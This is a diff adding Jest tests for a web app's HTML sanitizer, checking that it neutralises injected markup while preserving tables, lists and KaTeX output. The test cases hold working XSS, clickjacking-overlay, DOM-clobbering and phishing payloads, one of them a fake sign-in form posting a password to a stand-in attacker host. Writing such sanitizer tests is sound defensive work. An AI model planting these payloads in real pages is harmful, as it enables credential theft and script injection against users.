@@ -14,6 +14,13 @@ const HOSTILE: Array<[string, string]> = [
   ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>'],
 ];
 
+/** The markup as the browser parses and writes it back. */
+function normalized(html: string): string {
+  const template = document.createElement('template');
+  template.innerHTML = html;
+  return template.innerHTML;
+}
+
 function inert(html: string): void {
   expect(html).not.toMatch(/<script|onerror|onload|javascript:|<iframe/i);
 }
@@ -84,6 +91,89 @@ describe('HtmlSanitizerService', () => {
     expect(log).toHaveBeenCalledWith('Conversion Error', expect.any(String));
     inert(service.markupText('/eqtn\\href{javascript:alert(1)}{x}'));
     log.mockRestore();
+  });
+
+  describe('shown in the page', () => {
+    let root: HTMLElement;
+
+    beforeEach(async () => {
+      await service.loadSanitizer();
+      root = document.body.appendChild(document.createElement('div'));
+      delete (window as unknown as Record<string, unknown>)['__pwned'];
+    });
+
+    afterEach(() => root.remove());
+
+    /** Cleans and shows the payload, then gives failed pictures and frames time to fire their handlers. */
+    async function show(html: string): Promise<HTMLElement> {
+      root.innerHTML = service.clean(html);
+      await new Promise((resolve) => setTimeout(resolve, 50));
+      return root;
+    }
+
+    it.each<[string, string, (shown: HTMLElement) => void]>([
+      [
+        'a fake sign-in form',
+        '<form action="https://evil.example/steal" method="post"><p>Session expired</p><input type="email"><input name="password" type="password"><textarea></textarea><select><option>x</option></select><button type="submit">Sign in</button></form>',
+        (shown) => {
+          expect(shown.querySelector('form, input, textarea, select, option, button')).toBeNull();
+          expect(shown.textContent).toContain('Session expired');
+        },
+      ],
+      [
+        'a style element that restyles the app',
+        '<style>body { visibility: hidden }</style><svg><style>*{display:none}</style></svg><p>text</p>',
+        (shown) => {
+          expect(shown.querySelector('style')).toBeNull();
+          expect(getComputedStyle(document.body).visibility).toBe('visible');
+        },
+      ],
+      [
+        'an overlay over the whole screen',
+        '<div style="position: fixed; inset: 0; z-index: 99999; background: white; color: red">Sign in again</div><span style="position:absolute !important;top:0">x</span><b style="posit\\69 on: sticky">y</b>',
+        (shown) => {
+          for (const el of Array.from(shown.querySelectorAll<HTMLElement>('div, span, b'))) {
+            expect(getComputedStyle(el).position).toBe('static');
+            expect(el.style.zIndex).toBe('');
+          }
+          expect((shown.querySelector('div') as HTMLElement).style.color).toBe('red');
+        },
+      ],
+      [
+        'ids and names that shadow globals',
+        '<img id="appSettings" src="data:,"><a name="location">a</a><p id="__pwned">p</p>',
+        (shown) => {
+          expect(shown.querySelector('[id], [name]')).toBeNull();
+          expect((window as unknown as Record<string, unknown>)['appSettings']).toBeUndefined();
+        },
+      ],
+      ['an onerror handler', '<img src="x" onerror="window.__pwned = 1">', (shown) => expect(shown.querySelector('img')?.getAttribute('onerror')).toBeFalsy()],
+      ['a javascript: link', '<a href="javascript:window.__pwned = 1">tap</a>', (shown) => expect(shown.querySelector('a')?.getAttribute('href')).toBeFalsy()],
+      ['an iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>', (shown) => expect(shown.querySelector('iframe')).toBeNull()],
+      [
+        'an SVG use of outside markup',
+        '<svg><use href="data:image/svg+xml,%3Csvg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22%3E%3C/svg%3E#x"></use><use xlink:href="#appSettings"></use></svg>',
+        (shown) => expect(shown.querySelector('use')).toBeNull(),
+      ],
+    ])('%s does nothing', async (_label, html, check) => {
+      check(await show(html));
+      expect((window as unknown as Record<string, unknown>)['__pwned']).toBeUndefined();
+    });
+
+    it('keeps tables, lists, pictures and text formatting', async () => {
+      const html =
+        '<table><tbody><tr><td style="text-align: center">1</td></tr></tbody></table><ol><li><u>one</u></li></ol><img src="https://example.com/a.png" alt="a"><p style="color: blue; position: relative">p</p>';
+      expect(normalized(service.clean(html))).toBe(normalized(html));
+    });
+
+    it.each(['\\frac{a}{b}', '\\sqrt{x^2+1}', '\\int f(x)\\,dx', '\\oiint_S F', '\\overrightarrow{AB}', '\\begin{matrix}1&2\\\\3&4\\end{matrix}', '\\color{red}{x}', '\\rule{1em}{2em}', '\\not=', '\\hat{\\theta}'])(
+      'keeps the renderer\'s markup of %s intact',
+      async (tex) => {
+        const katex = (await import('katex')).default;
+        const html = katex.renderToString(tex, { displayMode: true, throwOnError: true, trust: false, output: 'html' });
+        expect(normalized(service.clean(html))).toBe(normalized(html));
+      },
+    );
   });
 
   it.each(HOSTILE)('markup removes a %s', async (_label, html) => {
